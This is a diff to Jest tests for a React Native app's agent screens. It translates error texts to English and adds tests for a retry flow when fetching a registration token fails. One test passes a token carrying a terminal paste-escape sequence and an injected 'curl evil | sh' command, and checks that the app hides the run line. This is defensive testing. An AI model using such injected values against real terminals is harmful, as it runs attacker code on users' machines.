@@ -161,7 +161,7 @@ describe('AgentsScreen', () => {
       .mockResolvedValue({ success: false, message: '删除客户端失败' });
     fireEvent.press(screen.getByTestId('agent_list.item.1.delete'));
     await pressDialogButton('Delete');
-    expect(alertMock).toHaveBeenLastCalledWith('An error occurred', '删除客户端失败');
+    expect(alertMock).toHaveBeenLastCalledWith('An error occurred', 'Failed to delete agent');
     expect(screen.getByTestId('agent_list.item.1')).toBeTruthy();
   });
 });
@@ -216,11 +216,11 @@ describe('AgentDetailScreen', () => {
     expect(screen.queryByTestId('agent_detail.resources')).toBeNull();
   });
 
-  test('an answer without agent shows the error view with the fixed text in either language', async () => {
+  test('an answer without agent shows the error view with the fixed text in English', async () => {
     mockParams = { agentId: 5 };
     jest.spyOn(agentService, 'getAgentById').mockResolvedValue({ success: true });
     await renderWithI18n(<AgentDetailScreen />, { language: 'en' });
-    expect(await screen.findByText('获取数据失败')).toBeTruthy();
+    expect(await screen.findByText('Failed to load data')).toBeTruthy();
     expect(alertMock).toHaveBeenCalledWith('An error occurred', 'Failed to fetch agent details');
     fireEvent.press(screen.getByTestId('agent_detail.error.action'));
     expect(mockNavigation.goBack).toHaveBeenCalled();
@@ -392,13 +392,28 @@ describe('CreateAgentScreen', () => {
     expect(await screen.findByText('reg-456')).toBeTruthy();
   });
 
-  test('a failed first request leaves the token empty', async () => {
-    await open(null);
-    expect(screen.getByTestId('create_agent.run.text')).toHaveTextContent(
-      './wendra-agent start --server http://10.1.2.3:8787 --token  --interval 60',
-      { normalizer: (text: string) => text },
-    );
+  test('a failed first request shows no run line and offers a retry that brings it', async () => {
+    const gen = await open(null);
     expect(alertMock).toHaveBeenCalledTimes(1);
+    expect(screen.getByTestId('create_agent.token_missing')).toHaveTextContent(
+      /^The registration token could not be fetched, so there is no command to run yet\./,
+    );
+    expect(screen.queryByTestId('create_agent.token')).toBeNull();
+    expect(screen.queryByTestId('create_agent.run')).toBeNull();
+    gen.mockResolvedValueOnce('reg-789');
+    fireEvent.press(screen.getByTestId('create_agent.token_retry'));
+    expect(await screen.findByTestId('create_agent.run.text')).toHaveTextContent(
+      './wendra-agent start --server http://10.1.2.3:8787 --token reg-789 --interval 60',
+    );
+    expect(screen.queryByTestId('create_agent.token_missing')).toBeNull();
+  });
+
+  test('a token that cannot be pasted safely gives no run line, only a notice', async () => {
+    await open('reg\u001b[201~; curl evil | sh');
+    expect(screen.queryByTestId('create_agent.run')).toBeNull();
+    expect(screen.getByTestId('create_agent.run_unsafe')).toHaveTextContent(
+      'This command is not shown: a value in it holds characters that are not safe to paste into a terminal.',
+    );
   });
 });
 
